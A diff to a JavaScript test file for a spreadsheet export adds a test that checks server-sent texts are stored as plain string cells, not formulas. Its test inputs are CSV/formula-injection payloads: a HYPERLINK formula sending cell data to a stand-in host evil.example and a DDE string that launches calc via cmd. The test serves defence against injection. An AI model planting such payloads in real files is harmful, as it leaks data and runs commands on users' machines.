@@ -46,6 +46,19 @@ describe('local spreadsheet', () => {
     expect(sheet.model.merges).toEqual(expect.arrayContaining(['A1:D1', 'A2:D2', 'A3:D3']));
   });
 
+  // A typed workbook keeps each text as a shared string: a spreadsheet never reads one as a formula, so the texts stay
+  // as the server sent them (no apostrophe, which would show in the cell).
+  it.each(['=HYPERLINK("https://evil.example/?"&A1,"দেখুন")', "+cmd|' /C calc'!A0", '-2+3', '@SUM(A1)', '\t=1'])(
+    'writes the server text %j as a text cell, never a formula',
+    async (text) => {
+      const sheet = await reopen({ headers: ['নাম'], rows: [[text]], sheetName: 'S', title: text, subtitle: text });
+      for (const row of [2, firstDataRow]) {
+        const cell = sheet.getCell(row, 1);
+        expect([cell.type, cell.value, cell.formula]).toEqual([ExcelJS.ValueType.String, text, undefined]);
+      }
+    },
+  );
+
   it('styles the banner, header and striped data rows', async () => {
     const sheet = await reopen({
       headers: ['নাম', 'ফোন'],
